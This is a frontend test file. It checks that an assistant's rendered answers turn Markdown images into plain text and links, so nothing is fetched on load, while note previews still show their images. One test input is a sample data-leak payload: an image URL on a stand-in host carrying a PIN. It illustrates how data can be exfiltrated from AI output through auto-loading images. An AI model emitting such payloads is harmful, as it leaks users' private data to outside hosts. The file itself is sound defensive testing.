// @vitest-environment jsdom
// An answer loads nothing by itself: every image becomes its text and address (a link for a web
// address), while a note's preview keeps its images.
import { describe, expect, it } from 'vitest';

import { renderAnswer } from '$lib/assist/answer';
import { renderMarkdown } from '$lib/markdown';

function shown(html: string): HTMLElement {
	const body = document.createElement('body');
	body.innerHTML = html;
	return body;
}

/** Every address the HTML would fetch by itself, without a click. */
const fetched = (body: HTMLElement): string[] =>
	[...body.querySelectorAll('[src], [srcset], [poster], [background]')].map((e) => e.outerHTML);

const links = (body: HTMLElement) =>
	[...body.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.textContent]);

describe('answers', () => {
	it.each([
		[
			'a remote image',
			'Done. ![s](http://host/leak?d=PIN%204321)',
			[['http://host/leak?d=PIN%204321', 's (http://host/leak?d=PIN%204321)']],
			'Done. s (http://host/leak?d=PIN%204321)'
		],
		[
			'an image without text',
			'![](https://host/a.png)',
			[['https://host/a.png', 'https://host/a.png']],
			'https://host/a.png'
		],
		[
			'an image with a dark variant',
			'![map](light.png){data-dark=dark.png}',
			[],
			'map (light.png)'
		],
		[
			'an image inside a link',
			'[![logo](http://host/logo.png)](https://example.org/)',
			[['https://example.org/', 'logo (http://host/logo.png)']],
			'logo (http://host/logo.png)'
		],
		[
			'a data image',
			'![dot](data:image/png;base64,iVBORw0KGgo=)',
			[],
			'dot (data:image/png;base64,iVBORw0KGgo=)'
		]
	])(
		'%s shows as its text and address and fetches nothing',
		(_what, markdown, expectedLinks, text) => {
			const body = shown(renderAnswer(markdown));
			expect(fetched(body)).toEqual([]);
			expect(body.querySelector('img, picture, source')).toBeNull();
			expect(links(body)).toEqual(expectedLinks);
			expect(body.textContent?.trim()).toBe(text);
		}
	);

	it('an answer without images renders as any Markdown does', () => {
		const markdown = '- Pack the **tent** and [the list](https://example.org/list)';
		expect(renderAnswer(markdown)).toBe(renderMarkdown(markdown));
	});

	it('a note’s preview still shows its images', () => {
		const body = shown(renderMarkdown('![s](http://host/photo.png)'));
		expect(body.querySelector('img')?.getAttribute('src')).toBe('http://host/photo.png');
	});
});
